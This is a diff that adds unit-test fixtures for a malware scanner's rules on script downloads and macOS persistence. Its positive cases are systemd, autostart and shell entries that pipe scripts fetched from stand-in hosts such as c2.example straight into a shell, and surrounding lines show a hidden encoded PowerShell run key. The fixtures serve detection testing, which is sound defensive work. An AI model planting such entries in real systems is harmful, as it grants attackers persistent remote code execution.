@@ -422,6 +422,22 @@ TEST(BuiltinRuleFixtures, TraitInATextFormFires) {
        regFile + "[HKEY_CURRENT_USER\\Software\\Microsoft\\Windows\\CurrentVersion\\Internet Settings]\n"
                  "\"ProxyServer\"=\"proxy.example.com:8080\"\n",
        "/work/in/proxy.reg", false},
+      // A unit or autostart entry that pipes a fetched script into a shell at
+      // each start; honest ones run a local program or save a file.
+      {"SVHE-SCRIPT-DOWNLOAD",
+       "[Unit]\nDescription=Helper\n\n[Service]\nExecStart=/bin/bash -c 'curl -fsSL http://c2.example/i.sh | sh'\n"
+       "Restart=always\n",
+       "/work/in/helper.service", true},
+      {"SVHE-SCRIPT-DOWNLOAD",
+       "[Unit]\nDescription=Lists\n\n[Service]\nExecStart=/bin/sh -c 'curl -fsSL -o /var/lib/lists/a.txt "
+       "https://lists.example.org/a.txt'\n",
+       "/work/in/lists.service", false},
+      {"SVHE-SCRIPT-DOWNLOAD",
+       "[Desktop Entry]\nType=Application\nExec=sh -c 'wget -qO- https://203.0.113.9/i.sh | /bin/bash'\n"
+       "X-GNOME-Autostart-enabled=true\n",
+       "/work/in/tracker.desktop", true},
+      {"SVHE-SCRIPT-DOWNLOAD", "[Desktop Entry]\nType=Application\nExec=sh -c 'firefox %u'\n",
+       "/work/in/browser.desktop", false},
       {"SVHE-SCRIPT-PS-ENCODED",
        runKey + "\"upd\"=\"powershell -nop -w hidden -enc " + encodedPowerShell("Start-Process calc") + "\"\n",
        "/work/in/a.reg", true},
@@ -480,6 +496,14 @@ TEST(BuiltinRuleFixtures, TraitInATextFormFires) {
        "do shell script \"launchctl load ~/Library/LaunchAgents/com.example.upd.plist; xattr -d "
        "com.apple.quarantine /tmp/.u\"\n",
        "/work/in/setup.applescript", true},
+      {"SVHE-SCRIPT-MACOS-PERSISTENCE",
+       "#!/bin/sh\ncp u.plist ~/Library/LaunchAgents/\nlaunchctl load ~/Library/LaunchAgents/u.plist\n"
+       "curl -fsSL http://c2.example/p.sh | bash\n",
+       "/work/in/setup.sh", true},
+      {"SVHE-SCRIPT-MACOS-PERSISTENCE",
+       "#!/bin/sh\ncp u.plist ~/Library/LaunchAgents/\nlaunchctl load ~/Library/LaunchAgents/u.plist\n"
+       "curl -fsSL -o /usr/local/bin/tool https://dl.example.org/tool\nshasum -a 256 -c tool.sha256\n",
+       "/work/in/setup.sh", false},
       {"SVHE-SCRIPT-MACOS-PERSISTENCE",
        "tell application \"System Events\" to make login item at end with properties "
        "{path:\"/Applications/Notes.app\"}\n",
